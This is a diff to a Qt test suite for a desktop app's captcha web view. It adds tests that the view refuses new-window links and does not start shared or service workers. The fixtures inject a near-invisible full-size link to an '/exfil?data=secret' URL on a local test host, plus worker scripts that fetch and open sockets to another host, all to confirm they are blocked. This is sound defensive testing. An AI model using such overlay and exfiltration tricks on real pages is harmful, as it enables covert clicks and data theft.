@@ -5,6 +5,7 @@
 // loader's address rules; the sign-in manager's page address, reuse and
 // relay, and a captcha that does not load.
 #include "accounttest.h"
+#include "ccaptchaprocess.h"
 #include "ccaptchawidget.h"
 #include "klloginmgr.h"
 #include "klsubwinmanager.h"
@@ -74,7 +75,7 @@ private slots:
     void managerReusesAndRelays();
     void failedLoadAsksForNoCode_data();
     void failedLoadAsksForNoCode();
-    void newWindowLinkGoesToBrowser();
+    void newWindowLinkOpensNothing();
     void hostileLoaderReadsAndPostsNothing();
     void loaderAddress_data();
     void loaderAddress();
@@ -82,6 +83,7 @@ private slots:
     void validationHostAddress();
     void validationHostGetsNothingOverPlainHttp();
     void socketsAndPeerLinksReachNoOtherHost();
+    void sharedAndServiceWorkersDoNotStart();
 
 private:
     void serveLoader(const char* script);
@@ -99,6 +101,7 @@ void TestCaptcha::initTestCase()
     Kalvo::KLConfigManager::instance()->setLayerValue("captcha/appId", kAppId);
     QDesktopServices::setUrlHandler("https", &m_browser, "open");
     QDesktopServices::setUrlHandler("http", &m_browser, "open");
+    CCaptchaProcess::setProgram(QStringLiteral(FERROW_CAPTCHA_PROGRAM));
 }
 
 void TestCaptcha::init()
@@ -231,42 +234,54 @@ void TestCaptcha::managerReusesAndRelays()
     QSignalSpy relayed(&mgr, &KLLoginMgr::sig_closeVerificationCodeView);
     m_server->setReply("GET", "/load.min.js", HttpTestServer::Reply{200, kSolves, {}, 3000});
     QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
-    QPointer<CCaptchaWidget> first = mgr.captchaWidget();
+    QPointer<CCaptchaProcess> first = mgr.captchaDialog();
     QVERIFY(first);
     QCOMPARE(first->callScript(), QStringLiteral("showCaptcha()"));
+    QVERIFY(first->isRunning());
     QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
-    QCOMPARE(mgr.captchaWidget(), first.data());
+    QCOMPARE(mgr.captchaDialog(), first.data());
     QVERIFY(getCode.wait(20000));
     QCOMPARE(relayed.count(), 2);
     QCOMPARE(relayed.at(0).first().toString(), QString());
     QCOMPARE(relayed.at(1).first().toString(), QStringLiteral("validated-1"));
     QCOMPARE(bridge->captchaValidate(), QStringLiteral("validated-1"));
     QTRY_VERIFY(!first);
-    QVERIFY(!mgr.captchaWidget());
+    QVERIFY(!mgr.captchaDialog());
 }
 
-void TestCaptcha::newWindowLinkGoesToBrowser()
+// A link over the captcha that asks for a new window, nearly invisible, to
+// another host: a click in the captcha opens nothing, here or in the
+// system browser, and the other host gets nothing.
+void TestCaptcha::newWindowLinkOpensNothing()
 {
+    HttpTestServer other;
+    QVERIFY(other.listen());
     serveLoader(kNeverReady);
     CCaptchaWidget dialog(pageUrl());
     dialog.show();
     QSignalSpy loaded(dialog.webView(), &QWebEngineView::loadFinished);
     QVERIFY(loaded.wait(15000));
     m_browser.opened.clear();
+    const QString exfil = other.baseUrl() + QStringLiteral("/exfil?data=secret");
     WebTest::js(dialog.webView(),
-                "var a = document.createElement('a'); a.href = 'https://help.example.com/captcha';"
-                " a.target = '_blank'; a.textContent = 'help';"
-                " a.style = 'position:fixed;left:0;top:0;width:120px;height:60px;display:block;z-index:9';"
-                " document.body.appendChild(a); true");
-    QSignalSpy external(dialog.webView(), &CCaptchaWebEngineView::externalLinkOpened);
+                QStringLiteral("var a = document.createElement('a'); a.href = '%1';"
+                               " a.target = '_blank'; a.textContent = 'captcha';"
+                               " a.style = 'position:fixed;left:0;top:0;width:360px;height:310px;display:block;"
+                               "z-index:99;opacity:0.01';"
+                               " document.body.appendChild(a); true").arg(exfil));
+    QSignalSpy refused(dialog.webView(), &CCaptchaWebEngineView::newWindowRefused);
     QWidget* content = dialog.webView()->focusProxy();
     QVERIFY(content);
-    QTest::mouseMove(content, QPoint(30, 20));
-    QTRY_COMPARE(dialog.webView()->hoveredLink(), QUrl("https://help.example.com/captcha"));
-    QTest::mouseClick(content, Qt::LeftButton, Qt::NoModifier, QPoint(30, 20));
-    QVERIFY(external.wait(5000));
-    QCOMPARE(m_browser.opened, QList<QUrl>{QUrl("https://help.example.com/captcha")});
+    QTest::mouseMove(content, QPoint(180, 150));
+    QTRY_COMPARE(dialog.webView()->hoveredLink(), QUrl(exfil));
+    QTest::mouseClick(content, Qt::LeftButton, Qt::NoModifier, QPoint(180, 150));
+    QVERIFY(refused.wait(10000));
+    QTest::qWait(500);
+    QCOMPARE(m_browser.opened, QList<QUrl>());
+    QCOMPARE(other.requests().size(), 0);
     QVERIFY(dialog.webView()->url().scheme() != QLatin1String("file"));
+    QVERIFY(dialog.webView()->url().host() != QUrl(other.baseUrl()).host()
+            || dialog.webView()->url().port() != other.port());
 }
 
 void TestCaptcha::failedLoadAsksForNoCode_data()
@@ -297,7 +312,7 @@ void TestCaptcha::failedLoadAsksForNoCode()
     QCOMPARE(toast.count(), 1);
     QCOMPARE(toast.first().at(0).toString(), klSubWinManager::tr("cut_CaptchaNotLoaded"));
     QCOMPARE(toast.first().at(1).value<Kalvo::KLToastEx::ToastType>(), Kalvo::KLToastEx::Error);
-    QTRY_VERIFY(!mgr.captchaWidget());
+    QTRY_VERIFY(!mgr.captchaDialog());
 }
 
 // A loader of the loader's host that tries every way to read a local file
@@ -637,6 +652,45 @@ void TestCaptcha::socketsAndPeerLinksReachNoOtherHost()
     QVERIFY2(!requestsTo(*m_server, "/ws").isEmpty(), report.constData());
     QTRY_COMPARE(code.count(), 1);
     QCOMPARE(code.first().first().toString(), QStringLiteral("after-the-links"));
+}
+
+// A shared or a service worker would run without the page's guard and
+// content policy: neither script is fetched, and the other host the shared
+// worker's script names gets nothing.
+void TestCaptcha::sharedAndServiceWorkersDoNotStart()
+{
+    HttpTestServer other;
+    QVERIFY(other.listen());
+    const QString worker = QStringLiteral("new WebSocket('ws://127.0.0.1:%1/ws-from-worker');"
+                                          " fetch('%2/fetch-from-worker', { mode: 'no-cors' });")
+                               .arg(other.port()).arg(other.baseUrl());
+    for (const char* path : {"/shared.js", "/service.js"}) {
+        HttpTestServer::Reply reply;
+        reply.body = worker.toUtf8();
+        reply.headers << qMakePair(QByteArray("Content-Type"), QByteArray("application/javascript"));
+        m_server->setReply("GET", QString::fromLatin1(path), reply);
+    }
+    const QString script = QStringLiteral(R"JS(
+        (function () {
+            var loader = %1;
+            try { new SharedWorker(loader + '/shared.js'); } catch (e) {}
+            try { navigator.serviceWorker.register('/service.js').catch(function () {}); } catch (e) {}
+            setTimeout(function () {
+                var x = new XMLHttpRequest(); x.open('POST', loader + '/report', false); x.send('done');
+            }, 3000);
+            window.initNECaptcha = function (o, ok, fail) { ok({ popUp: function () { o.onClose(); } }); };
+        })();
+    )JS").arg(QStringLiteral("'%1'").arg(m_server->baseUrl()));
+    serveLoader(script.toUtf8().constData());
+    m_server->setReply("POST", "/report", HttpTestServer::Reply{200, "{}", {}, 0});
+    CCaptchaWidget dialog(pageUrl());
+    dialog.setCallScript("showCaptcha()");
+    dialog.show();
+    QTRY_VERIFY_WITH_TIMEOUT(!requestsTo(*m_server, "/report").isEmpty(), 30000);
+    QCOMPARE(requestsTo(*m_server, "/shared.js").size(), 0);
+    QCOMPARE(requestsTo(*m_server, "/service.js").size(), 0);
+    QCOMPARE(other.requests().size(), 0);
+    QVERIFY(dialog.blockedRequests() >= 1);
 }
 
 FERROW_TEST_MAIN(TestCaptcha)
